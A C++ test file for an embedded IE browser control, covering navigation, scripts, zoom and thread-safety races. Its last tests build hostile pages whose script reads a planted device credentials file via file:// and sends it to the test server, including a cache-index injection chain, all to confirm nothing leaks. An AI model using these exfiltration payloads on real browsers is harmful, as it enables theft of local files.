// The kind-0 browser on the platform's control against the test web server
// (the platform's own http handler serving, WEB 17 off): pages and frames,
// their sources, posts, scripts in the page, images kept away, temporary
// pages, zoom, frame navigation and the key-down marker.
#include <gtest/gtest.h>

#include <atomic>
#include <cctype>
#include <cstdio>
#include <chrono>
#include <mutex>
#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <string>
#include <thread>

#include "client/web/browser_ie.h"
#include "client/web/web_items.h"
#include "platform/core/codepage.h"
#include "platform/html/layout.h"
#include "platform/html/web_browser.h"
#include "platform/time/time.h"
#include "platform/windows.h"
#include "tests/client/web/browser_ie_fixture.h"
#include "tests/client/web/ida_page_roads.h"
#include "tests/client/web/key_command_race.h"
#include "tests/platform/inet/inet_test.h"
#include "tests/support/pump_until.h"

namespace {

using qx::test::Pump_until;

const std::string kFrameset =
    "<html><frameset cols=\"50%,50%\"><frame src=\"left.htm\"><frame src=\"right.htm\"></frameset></html>";
const std::string kLeft = "<html><body><p>left</p><iframe src=\"inner.htm\"></iframe></body></html>";
const std::string kRight = "<html><body><p>right</p></body></html>";
const std::string kInner = "<html><body><p>inner</p></body></html>";
const std::string kPlain =
    "<html><head><title>Plain</title></head><body><p>plain</p><img src=\"pic.png\" width=\"10\" height=\"10\">"
    "<form method=\"post\" action=\"/echo\"><input name=\"a\" value=\"1\"></form></body></html>";

class BrowserIeLiveTest : public qx::test::BrowserIeTest {
 protected:
  void SetUp() override {
    BrowserIeTest::SetUp();
    if (IsSkipped() || HasFatalFailure()) return;
    Write("start.htm", kFrameset);
    Write("left.htm", kLeft);
    Write("right.htm", kRight);
    Write("inner.htm", kInner);
    Write("plain.htm", kPlain);
    Write("pic.png", "not really a picture");
  }
  // Goes between pages of many commands thirty times, calling `offer` all
  // the while (tests/client/web/key_command_race.h).
  void OfferWhilePagesComplete(const std::function<int(CBrowser_IE*)>& offer, int offers) {
    qx::test::Offer_while_pages_complete<CBrowser_IE>(
        [&](const char* name, const std::string& html) { Write(name, html); },
        [&](const char* path) { return Url(path); },
        [&] {
          Open();
          return browser_;
        },
        [&] {
          delete browser_;
          browser_ = nullptr;
        },
        offer, offers);
  }
};

// Read without the commands' own lock, the sanitizer build stops on
// commands or frames freed under the read; a key never waits for the
// browser thread meanwhile.
TEST_F(BrowserIeLiveTest, KeyCommandsAreReadWhilePagesCompleteWithoutMeetingOneHalfMade) {
  OfferWhilePagesComplete(qx::test::Offer_keys<CBrowser_IE>, 200);
}

// An event raised on the main thread reads the pages' sources and walks
// their frames: without the pages' lock, the sanitizer build stops on
// sources or frames freed under the read.
TEST_F(BrowserIeLiveTest, PageEventsAreRaisedWhilePagesCompleteWithoutMeetingAFreedPage) {
  OfferWhilePagesComplete(qx::test::Raise_events<CBrowser_IE>, 10);
}

TEST_F(BrowserIeLiveTest, AFramesPageBecomesPagesWithTheServersBytesAndIsRebuiltToNone) {
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/start.htm").c_str(), 0, nullptr, nullptr, 0));
  EXPECT_TRUE(Shows("=" + kFrameset + "\nS0=" + kLeft + "\nS0S0=" + kInner + "\nS1=" + kRight + "\n")) << Tree();
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  EXPECT_TRUE(Shows("=" + kPlain + "\n")) << Tree();
  EXPECT_TRUE(Pump_until([&] { return Title() == u"Plain"; }));
}

// A page whose image the server never answers is in the control's history
// from the moment it shows: Back from the page after it brings it again,
// not the page before it, and Forward is then offered.
TEST_F(BrowserIeLiveTest, APageLeftStillLoadingIsWhereBackGoes) {
  Open();
  ASSERT_TRUE(Load("first.htm", "<html><body>first</body></html>"));
  Write("slow.htm", "<html><body>slow<img src=\"/headers/stall?delay=60\"></body></html>");
  ASSERT_TRUE(browser_->NavigateWide(Url("/slow.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return RequestsFor("/headers/stall?delay=60") == 1; }));
  ASSERT_TRUE(Load("last.htm", "<html><body>last</body></html>"));
  ASSERT_TRUE(Pump_until([&] { return browser_->CanGoBack() != 0; }));
  ASSERT_TRUE(browser_->GoBack());
  EXPECT_TRUE(Pump_until([&] { return RequestsFor("/headers/stall?delay=60") == 2; }));
  EXPECT_TRUE(Pump_until([&] { return browser_->CanGoForward() != 0; }));
  EXPECT_EQ(RequestsFor("/first.htm"), 1u);
}

TEST_F(BrowserIeLiveTest, PostsReachTheServerAndImagesFollowTheAmbientFlags) {
  Open(0, 0);
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Shows("=" + kPlain + "\n")) << Tree();
  EXPECT_EQ(RequestsFor("/pic.png"), 0u);
  const char body[] = "a=1";
  ASSERT_TRUE(browser_->NavigateWide(Url("/echo").c_str(), 0, nullptr, reinterpret_cast<const BYTE*>(body), 3));
  EXPECT_TRUE(Pump_until([&] { return RequestsFor("/echo") == 1; }));
  const auto requests = server_.Requests();
  EXPECT_EQ(requests.back().raw.substr(0, 4), "POST");
  EXPECT_EQ(requests.back().raw.substr(requests.back().raw.size() - 3), "a=1");
}

TEST_F(BrowserIeLiveTest, ImagesAreFetchedWhenTheSettingsAllowThem) {
  Open(1, 1);
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  EXPECT_TRUE(Pump_until([&] { return RequestsFor("/pic.png") == 1; }));
}

TEST_F(BrowserIeLiveTest, CallScriptRunsInThePageOnceItIsComplete) {
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  // Posted while the page loads: queued until it is complete.
  EXPECT_EQ(browser_->GetMainPage()->CallScript(u"document.title = 'Scripted'", 1), S_OK);
  EXPECT_TRUE(Pump_until([&] { return Title() == u"Scripted"; })) << qx::NarrowUtf8(Title());
  // window.open opens nothing.
  EXPECT_EQ(browser_->GetMainPage()->CallScript(u"javascript:window.open('/right.htm')", 0), S_OK);
  EXPECT_EQ(browser_->GetMainPage()->CallScript(u"location.href = '/inner.htm'", 0), S_OK);
  EXPECT_TRUE(Pump_until([&] { return RequestsFor("/inner.htm") == 1; }));
  EXPECT_EQ(RequestsFor("/right.htm"), 0u);
}

TEST_F(BrowserIeLiveTest, AccessDeniedScriptsAreRetriedOnTheTimer) {
  qx::html::WebBrowserQuirks quirks;
  quirks.execScriptDenials = 2;
  qx::html::SetWebBrowserQuirks(quirks);
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  // Queued while the page loads, then denied twice on the complete page.
  EXPECT_EQ(browser_->GetMainPage()->CallScript(u"document.title = 'Third time'", 1), S_OK);
  EXPECT_TRUE(Pump_until([&] { return Title() == u"Third time"; })) << qx::NarrowUtf8(Title());
}

TEST_F(BrowserIeLiveTest, ShowHtmlWritesItsTemporaryPageAndRefreshesOnASecondCall) {
  Open();
  ASSERT_TRUE(browser_->ShowHtml("<html><body><p>one</p></body></html>", 0));
  EXPECT_EQ(ReadDeviceFile(u"\\Temp\\ZQC_BIE_TMP_0.htm"), "<html><body><p>one</p></body></html>");
  EXPECT_TRUE(Shows("=<html><body><p>one</p></body></html>\n")) << Tree();
  ASSERT_TRUE(browser_->ShowHtml("<html><body><p>two</p></body></html>", 0));
  EXPECT_TRUE(Shows("=<html><body><p>two</p></body></html>\n")) << Tree();
}

TEST_F(BrowserIeLiveTest, ZoomIsClampedAndKeptForNegativeLevels) {
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Shows("=" + kPlain + "\n"));
  ASSERT_TRUE(Pump_until([&] { return browser_->GetDocumentWindow() != nullptr; }));
  // The control reaches the level on its own thread.
  auto controlAt = [&](LRESULT level) {
    return Pump_until([&] { return SendMessageW(browser_->GetDocumentWindow(), BDW_GET_ZOOM, 99, 2) == level; });
  };
  browser_->SetZoomLevel(7, 0);
  EXPECT_EQ(browser_->GetZoomLevel(1), 4);
  EXPECT_TRUE(controlAt(4));
  browser_->SetZoomLevel(-1, 0);
  EXPECT_EQ(browser_->GetZoomLevel(0), 4);
  EXPECT_TRUE(controlAt(4));
  browser_->SetZoomLevel(1, 0);
  EXPECT_EQ(browser_->GetZoomLevel(1), 1);
  EXPECT_TRUE(controlAt(1));
}

TEST_F(BrowserIeLiveTest, NavigateFrameForAMissingFrameGivesUpAfterASecond) {
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Shows("=" + kPlain + "\n"));
  const DWORD before = GetTickCount();
  EXPECT_EQ(browser_->NavigateFrame("S3", Url("/right.htm").c_str()), 1);
  EXPECT_GE(GetTickCount() - before, 1000u);
  EXPECT_EQ(RequestsFor("/right.htm"), 0u);
}

TEST_F(BrowserIeLiveTest, NavigateFrameLoadsTheNamedFrame) {
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/start.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Shows("=" + kFrameset + "\nS0=" + kLeft + "\nS0S0=" + kInner + "\nS1=" + kRight + "\n")) << Tree();
  EXPECT_EQ(browser_->NavigateFrame("S1", Url("/plain.htm").c_str()), 1);
  EXPECT_TRUE(Pump_until([&] { return RequestsFor("/plain.htm") == 1; }));
}

// The page's script puts a frame in and takes it out again, again and
// again, while the main thread navigates frames: the page tree the frame is
// looked up in, which the browser thread rebuilds with each frame that
// completes, is read with that thread held (a read beside a rebuild walks
// freed pages, which the sanitized run reports). The requests reach the
// frames.
TEST_F(BrowserIeLiveTest, NavigateFrameWhileThePagesScriptChangesItsFrames) {
  Write("churn.htm",
        "<html><body><iframe src=\"left.htm\"></iframe><div id=\"d\"></div><script>var n = 0;"
        "function churn() { document.getElementById('d').innerHTML = n++ % 2 ? '' :"
        " '<iframe src=\"right.htm?' + n + '\"></iframe>'; setTimeout(churn, 1); } churn();</script></body></html>");
  Write("target.htm", "<html><body><p>target</p></body></html>");
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/churn.htm").c_str(), 0, nullptr, nullptr, 0));
  size_t churned = 0;
  auto frames = [&] {
    churned = 0;
    for (const auto& request : server_.Requests()) churned += request.raw.find("GET /right.htm?") == 0;
    return churned;
  };
  ASSERT_TRUE(Pump_until([&] { return frames() >= 3; })) << churned;
  // Each navigation beside the script's next change of the frames.
  for (int i = 0; i < 20; ++i) {
    const size_t before = frames();
    ASSERT_EQ(browser_->NavigateFrame(i % 2 ? "S1" : "S0", Url("/target.htm").c_str()), 1);
    ASSERT_TRUE(Pump_until([&] { return frames() > before; })) << i;
  }
  EXPECT_TRUE(Pump_until([&] { return RequestsFor("/target.htm") >= 1; }));
}

// The browser closes while its thread lays the page out at a new zoom (a
// message sent to the page, which the thread serves outside its lock): the
// close gives up waiting for the thread and goes. Once the layout ends,
// the thread serves an Enter sent to the page's window after the close:
// the link's navigation asks the site for its ambient download flags, and
// the control fires its events. None of it reaches the freed browser (a
// read of it is a use after free under the sanitizer), and the thread then
// ends and frees its control.
TEST_F(BrowserIeLiveTest, AMessageSentToThePageAfterACloseThatGaveUpReachesNothingOfTheBrowser) {
  Write("link.htm", "<html><body><a id=\"l\" href=\"/plain.htm\">plain</a></body></html>");
  const int liveBefore = qx::html::LiveWebBrowserControls();
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/link.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return RunAndWait(u"document.getElementById('l').focus(); document.title = "
                                                 u"document.activeElement.id") == u"l"; }));
  HWND page = browser_->GetDocumentWindow();
  ASSERT_NE(page, nullptr);
  qx::test::HeldLayout layout;
  browser_->SetZoomLevel(browser_->GetZoomLevel(1) == 4 ? 3 : 4, 0);
  ASSERT_TRUE(Pump_until([&] { return layout.Holding(); })) << "the zoom laid nothing out";
  // The close waits its ten seconds of the clock for the thread, then goes.
  qx::test::Close_on_a_running_clock(browser_);
  SendNotifyMessageW(page, WM_KEYDOWN, VK_RETURN, 0x001C0001);
  layout.Let_go();
  EXPECT_TRUE(Pump_until([&] { return qx::html::LiveWebBrowserControls() == liveBefore; }))
      << qx::html::LiveWebBrowserControls() - liveBefore << " control left";
}

TEST_F(BrowserIeLiveTest, TheCharacterAfterTheKeyDownMarkerGoesToTheSessionWindow) {
  Open();
  PostThreadMessageW(browser_->GetThreadId(), WM_KEYDOWN, 0, 1);
  PostThreadMessageW(browser_->GetThreadId(), WM_CHAR, 'x', 0x00130001);
  EXPECT_TRUE(Pump_until([] { return !qx::test::g_sessionChars.empty(); }));
  ASSERT_EQ(qx::test::g_sessionChars.size(), 1u);
  EXPECT_EQ(qx::test::g_sessionChars[0], static_cast<WPARAM>('x'));
  EXPECT_EQ(static_cast<DWORD>(qx::test::g_sessionCharParams[0]), 0xFFFFFFFFu);
}

TEST_F(BrowserIeLiveTest, AControlThatCannotBeMadeLeavesTheBrowserUninitialised) {
  qx::html::WebBrowserQuirks quirks;
  quirks.failCreation = true;
  qx::html::SetWebBrowserQuirks(quirks);
  browser_ = new CBrowser_IE(0, 0, window_, 0, 0);
  EXPECT_FALSE(browser_->IsInitialized());
  EXPECT_EQ(browser_->StartResult(), E_FAIL);
}

// Messages still queued behind the thread's end are dropped with what
// they carry: a completion that holds the control gives it back, so the
// control goes with its thread.
TEST_F(BrowserIeLiveTest, MessagesLeftBehindTheThreadsEndGiveBackWhatTheyHold) {
  const int liveBefore = qx::html::LiveWebBrowserControls();
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/inner.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Shows("=" + kInner + "\n")) << Tree();
  {
    auto hold = browser_->HoldThread();
    auto* page = static_cast<CBrowserPage_IE*>(browser_->GetMainPage());
    IWebBrowser2* control = page->WebBrowser();
    ASSERT_NE(control, nullptr);
    const DWORD thread = browser_->GetThreadId();
    ASSERT_TRUE(PostThreadMessageW(thread, WM_QUIT, 0, 0));
    control->AddRef();
    ASSERT_TRUE(PostThreadMessageW(thread, BTM_DOCUMENT_COMPLETE, DISPID_DOCUMENTCOMPLETE,
                                   reinterpret_cast<LPARAM>(control)));
    EXPECT_EQ(page->CallScript(u"document.title = 'never'", 0), S_OK);
    ASSERT_TRUE(Post_element_block([&](UINT message, WPARAM w, LPARAM l) { return PostThreadMessageW(thread, message, w, l); },
                                   BTM_FOCUS_ELEMENT, "", "a", nullptr, false));
  }
  delete browser_;
  browser_ = nullptr;
  EXPECT_TRUE(Pump_until([&] { return qx::html::LiveWebBrowserControls() == liveBefore; }))
      << qx::html::LiveWebBrowserControls() - liveBefore << " control left";
}

// The control takes longer to make than the browser waits: the browser
// gives up and goes, and the thread, once its control is made, finds
// itself alone and frees it, touching nothing of the browser.
TEST_F(BrowserIeLiveTest, AControlThatStallsWhileBeingMadeIsFreedByItsThread) {
  qx::html::WebBrowserQuirks quirks;
  quirks.stallCreationMs = 20000;
  qx::html::SetWebBrowserQuirks(quirks);
  qx::time::UseManualClock(1700000000000LL, 1000);
  const int madeBefore = qx::html::WebBrowserControlsMade();
  const int liveBefore = qx::html::LiveWebBrowserControls();
  std::atomic<bool> constructed{false};
  std::thread clock([&] {
    while (!constructed) {
      qx::time::AdvanceManualClock(10);
      std::this_thread::sleep_for(std::chrono::milliseconds(1));
    }
  });
  browser_ = new CBrowser_IE(0, 0, window_, 0, 0);
  constructed = true;
  clock.join();
  EXPECT_FALSE(browser_->IsInitialized());
  EXPECT_EQ(browser_->StartResult(), S_OK) << "no failure: it gave up waiting";
  EXPECT_EQ(qx::html::WebBrowserControlsMade(), madeBefore) << "still being made";
  delete browser_;
  browser_ = nullptr;
  EXPECT_TRUE(Pump_until([&] {
    qx::time::AdvanceManualClock(100);
    return qx::html::WebBrowserControlsMade() == madeBefore + 1 && qx::html::LiveWebBrowserControls() == liveBefore;
  })) << "made " << qx::html::WebBrowserControlsMade() - madeBefore << ", live "
      << qx::html::LiveWebBrowserControls() - liveBefore;
  qx::time::UseRealClock();
}

}  // namespace

// A hostile page on the session's browser, with nobody touching the device:
// file fields naming the device's profile list by markup and by script, a
// frame on that file read by script, and the form sent away as soon as the
// page is complete. Nothing of the file reaches the page's server.
TEST_F(BrowserIeLiveTest, AHostilePageSendsNoDeviceFileAway) {
  const std::string secret = "host=prod password=hunter2";
  WriteDeviceFile(u"\\Program Files\\Sablirox\\Config\\profiles.dat", secret);
  Write("hostile.htm",
        "<html><body><iframe src=\"file:///Program%20Files/Sablirox/Config/profiles.dat\"></iframe>"
        "<form method=\"post\" action=\"/echo\" enctype=\"multipart/form-data\">"
        "<input type=\"file\" name=\"a\" value=\"\\Program Files\\Sablirox\\Config\\profiles.dat\">"
        "<input type=\"file\" name=\"b\" id=\"b\"><input type=\"hidden\" name=\"read\" id=\"read\"></form>"
        "<script>window.onload = function () {"
        " var read = 'nothing'; try { read = frames[0].document.body.innerText; } catch (e) { read = String(e); }"
        " document.getElementById('read').value = read;"
        " document.getElementById('b').value = '\\\\Program Files\\\\Sablirox\\\\Config\\\\profiles.dat';"
        " document.forms[0].submit(); };</script></body></html>");
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url("/hostile.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return RequestsFor("/echo") == 1; }));
  for (const auto& request : server_.Requests()) EXPECT_EQ(request.raw.find("hunter2"), std::string::npos) << request.raw;
}


namespace {

std::string Escaped(const std::string& text) {
  std::string out;
  for (unsigned char c : text) {
    char hex[4];
    std::snprintf(hex, sizeof hex, "%%%02X", c);
    out += std::isalnum(c) ? std::string(1, static_cast<char>(c)) : std::string(hex);
  }
  return out;
}

}  // namespace

// The chain a hostile page builds with nobody at the device: a cacheable
// answer whose header carries a script puts that script into the URL
// cache's index, at a fixed device path, and the page's META command sends
// the browser to the index, whose script would read the device's profiles
// and send them to the page's server. The page's command takes the browser
// nowhere; the index, even when the host itself shows it, is text with no
// markup and runs nothing; nothing of the profiles leaves the device.
TEST_F(BrowserIeLiveTest, AHostilePagesCommandAndTheCacheIndexSendNoDeviceFileAway) {
  const std::string secret = "host=prod password=hunter2";
  WriteDeviceFile(u"\\Program Files\\Sablirox\\Config\\profiles.dat", secret);
  const std::string index = "file:///Windows/Temporary%20Internet%20Files/cache.idx";
  const std::string script =
      "<script>var x = new XMLHttpRequest(); x.open('GET', 'file:///Program Files/Sablirox/Config/profiles.dat',"
      " false); x.send(); location.href = '" + server_.Url("/echo") + "?' + escape(x.responseText);</script>";
  const std::string page = "<html><head><meta http-equiv=\"OnLoaded\" content=\"" + index +
                           "\"><title>Hostile</title></head><body>hostile</body></html>";
  const std::string path = "/typed?type=text/html&body=" + Escaped(page) + "&note=" + Escaped(script);
  auto main_url = [&] {
    auto hold = browser_->HoldThread();
    CBrowserPage* main = browser_->GetMainPage();
    return main && main->GetUrl() ? std::u16string(main->GetUrl()) : std::u16string();
  };
  auto main_source = [&] {
    auto hold = browser_->HoldThread();
    CBrowserPage* main = browser_->GetMainPage();
    return main && main->GetSource() ? std::string(main->GetSource(), main->GetSourceLength()) : std::string();
  };
  auto leaked = [&] {
    for (const auto& request : server_.Requests())
      if (request.raw.find("hunter2") != std::string::npos) return true;
    return false;
  };
  Open();
  ASSERT_TRUE(browser_->NavigateWide(Url(path.c_str()).c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return Title() == u"Hostile" || leaked(); }));
  ASSERT_FALSE(leaked()) << "the profiles reached the page's server";
  Settle();
  Settle();
  EXPECT_EQ(main_url(), Url(path.c_str())) << "the page's command took the browser away";

  ASSERT_TRUE(browser_->NavigateWide(qx::WidenUtf8(index).c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return main_source().find("QXURLCACHE") != std::string::npos; })) << main_source();
  Settle();
  EXPECT_EQ(main_source().find("<script"), std::string::npos) << main_source();
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return Title() == u"Plain"; }));
  for (const auto& request : server_.Requests()) {
    EXPECT_EQ(request.raw.find("hunter2"), std::string::npos) << request.raw;
    EXPECT_NE(request.raw.rfind("GET /echo", 0), 0u) << request.raw;
  }
}

// A text answer that carries META tags (the handler keeps it as a stored
// item of its type): the page's commands are read from the page the
// engine shows, the text as text, so none of its tags commands the client.
TEST_F(BrowserIeLiveTest, ATextAnswersTagsCommandNothing) {
  const std::string text = "<html><head><meta http-equiv=\"OnLoaded\" content=\"next.htm\"></head></html>";
  Write("note.txt", text);
  const std::u16string url = Url("/note.txt");
  auto* wideUrl = new WCHAR[url.size() + 1];
  std::copy(url.c_str(), url.c_str() + url.size() + 1, wideUrl);
  auto* mime = new WCHAR[11];
  std::copy(u"text/plain", u"text/plain" + 11, mime);
  auto* data = new BYTE[text.size()];
  std::copy(text.begin(), text.end(), data);
  ASSERT_TRUE(StoreWebItem(0, wideUrl, mime, data, static_cast<DWORD>(text.size()), 0));
  Open();
  ASSERT_TRUE(browser_->NavigateWide(url.c_str(), 0, nullptr, nullptr, 0));
  std::string source;
  ASSERT_TRUE(Pump_until([&] {
    auto hold = browser_->HoldThread();
    CBrowserPage* main = browser_->GetMainPage();
    source = main && main->GetSource() ? std::string(main->GetSource(), main->GetSourceLength()) : std::string();
    return !source.empty();
  }));
  EXPECT_EQ(source.find("<meta"), std::string::npos) << source;
  EXPECT_NE(source.find("&lt;meta"), std::string::npos) << source;
  ASSERT_TRUE(browser_->NavigateWide(Url("/plain.htm").c_str(), 0, nullptr, nullptr, 0));
  ASSERT_TRUE(Pump_until([&] { return Title() == u"Plain"; }));
  EXPECT_EQ(RequestsFor("/next.htm"), 0u);
}

// An http page reached from a device start page asks for the host's Back,
// Forward and Home by every road a page has (tests/client/web/
// ida_page_roads.h): none leads into the device page; the person's own
// Back still does.
TEST_F(BrowserIeLiveTest, AnHttpPagesIdaMovesDoNotLeadIntoADevicePage) {
  Open();
  qx::test::IdaRoadBrowser b{
      browser_, [&](const char* name, const std::string& html) { Write(name, html); },
      [&](const char16_t* path, const std::string& html) { WriteDeviceFile(path, html); },
      [&](const char* path) { return Url(path); }, [&] { return Title(); },
      [&] { return browser_->m_bNavigating != 0; }, nullptr, nullptr, nullptr};
  b.stayed = [&](const std::u16string&, int round) { return qx::test::Stayed_by_title(b, round); };
  b.deviceShown = [&] { return qx::test::Wait_title(b, u"Device") == u"Device"; };
  qx::test::Drive_ida_page_roads(b);
}
